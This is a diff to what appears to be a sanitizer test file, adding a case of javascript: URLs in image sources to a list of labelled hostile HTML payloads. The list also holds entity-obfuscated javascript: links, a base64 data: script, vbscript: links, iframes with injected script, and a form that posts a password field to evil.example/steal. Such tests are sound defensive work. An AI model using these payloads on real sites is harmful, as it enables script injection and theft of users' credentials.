@@ -25,6 +25,7 @@ const hostile: Array<[string, string]> = [
   ['javascript: link', '<a href="javascript:window.__pwned=1">tap</a>'],
   ['javascript: link with entities and spaces', '<a href=" &#106;ava&#x73;cript:window.__pwned=1">tap</a>'],
   ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">tap</a>'],
+  ['javascript: picture', '<img src="javascript:window.__pwned=1"><img src="  JaVaScRiPt:alert(1)">'],
   ['vbscript: link', '<a href="vbscript:msgbox(1)">tap</a>'],
   ['form that posts away', '<form action="https://evil.example/steal" method="post"><input name="pw"><button formaction="https://evil.example">go</button></form>'],
   ['iframe', '<iframe src="https://evil.example"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
